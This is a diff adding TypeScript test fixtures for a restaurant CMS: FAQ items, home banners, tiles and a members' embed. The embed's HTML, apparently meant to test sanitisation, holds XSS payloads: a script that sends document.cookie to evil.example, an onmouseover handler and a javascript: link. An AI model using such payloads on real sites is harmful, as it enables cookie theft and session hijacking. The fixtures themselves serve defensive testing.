@@ -70,3 +70,43 @@ export function cmsPages(): Record<string, unknown> {
     '/pages/rich-text': { data: { result: { components: [{ name: 'richText', content: { content: richTextPage() } }] } } },
   };
 }
+
+/** The FAQ page's extras: a category whose title holds another's, an item without answer, a component without content. */
+export function onlineOrderingFaq(): unknown {
+  return {
+    name: 'faqSection',
+    content: {
+      title: 'Online Ordering',
+      items: [
+        { fields: { question: 'Can I pay online?', answer: richDoc(para('Pay by card, PayPal or your phone wallet in the app.')) } },
+        { fields: { question: 'Is there a delivery fee?' } },
+      ],
+    },
+  };
+}
+
+export const faqWithoutContent = (): unknown => ({ name: 'faqSection' });
+
+/** Home extras: banners to a store's menu path and an outside page, a tile to a web-only page, a members' embed to clean. */
+export function homeBanners(): unknown[] {
+  return [
+    { fields: { title: 'Burgers near you', imageMobile: asset('banner-burgers-nsw.jpg'), redirectLink: '/locations/nsw/menu/burgers' } },
+    { fields: { title: 'Careers at Kelvane', image: asset('banner-careers.jpg'), redirectLink: 'https://www.kelvane.example/careers' } },
+  ];
+}
+
+export function homeTiles(): unknown[] {
+  return [{ fields: { name: 'Order on the web site', image: asset('tile-web.jpg', 400), redirectLink: '/pages/web-only' } }];
+}
+
+export function memberEmbed(): unknown {
+  return {
+    name: 'embedTag',
+    content: {
+      segment: 'Members',
+      source:
+        '<h3 onmouseover="track()">Members’ corner</h3><p>Your survey is waiting.</p><script>fetch("https://evil.example/?c="+document.cookie)</script>' +
+        '<a href="javascript:alert(1)">Claim</a> <a href="https://survey.kelvane.example/members">Start the survey</a><img src="http://images.kelvane.example/plain.jpg">',
+    },
+  };
+}
